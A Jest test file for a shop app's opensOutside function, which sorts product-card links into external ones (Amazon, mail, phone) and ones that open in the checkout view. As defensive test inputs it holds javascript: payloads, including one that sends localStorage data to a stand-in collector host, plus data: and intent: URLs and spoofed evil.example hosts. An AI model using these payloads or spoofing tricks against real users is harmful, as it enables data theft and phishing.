import { opensOutside } from '../shop-config';

describe('a card address opens outside the app', () => {
  test.each([
    ['a page on Amazon UK', 'https://www.amazon.co.uk/dp/B0SOLVANE1'],
    ['Amazon in Germany over http', 'http://amazon.de/dp/3'],
    ['Amazon in Australia', 'https://www.amazon.com.au/dp/4'],
    ['one of Amazon’s own sub-domains', 'https://smile.amazon.com/dp/5'],
    ['Amazon’s short links, in capitals', 'HTTPS://AMZN.EU/d/X1'],
    ['Amazon’s short links', 'https://amzn.to/3xyz'],
    ['an Amazon page with spaces around it', '  https://www.amazon.com/dp/6 '],
    ['mail, in capitals', 'MAILTO:shop@school.example'],
    ['a telephone number', 'tel:+441234567890'],
    // Not web pages: the system's door refuses them, so they open nothing at all.
    ['a script that names Amazon', 'javascript:fetch("https://collector.example/"+localStorage.length)//amazon.co.uk'],
    ['a script with Amazon as its host', 'javascript://www.amazon.co.uk/%0afetch(1)'],
    ['a script in capitals after spaces', '  JAVASCRIPT:alert(1)'],
    ['a data document that names Amazon', 'data:text/html,<a href="https://amazon.com">amazon.com</a>'],
    ['an Android intent', 'intent://www.amazon.co.uk/#Intent;scheme=https;end'],
    ['no address at all', 'amazon.co.uk'],
  ])('when it is %s', (_label, url) => {
    expect(opensOutside(url)).toBe(true);
  });
});

describe('a card address opens in the checkout view', () => {
  test.each([
    ['another host with Amazon in its path', 'https://evil.example/amazon.co.uk/'],
    ['another host with Amazon in its query', 'https://evil.example/?next=https://www.amazon.com/'],
    ['another host with Amazon as a user name', 'https://www.amazon.com@evil.example/'],
    ['a host that starts with Amazon’s name', 'https://amazon.evil.example/'],
    ['a host that dresses up as Amazon', 'https://www.amazon.co.uk.evil.example/'],
    ['a host whose name only contains Amazon', 'https://notamazon.com/'],
    ['the school’s checkout', 'https://school.example/checkout/?add-to-cart=201'],
    ['a payment provider', 'https://pay.example/checkout/7'],
    ['mail written inside a page address', 'https://evil.example/mailto:shop@school.example'],
  ])('when it is %s', (_label, url) => {
    expect(opensOutside(url)).toBe(false);
  });
});
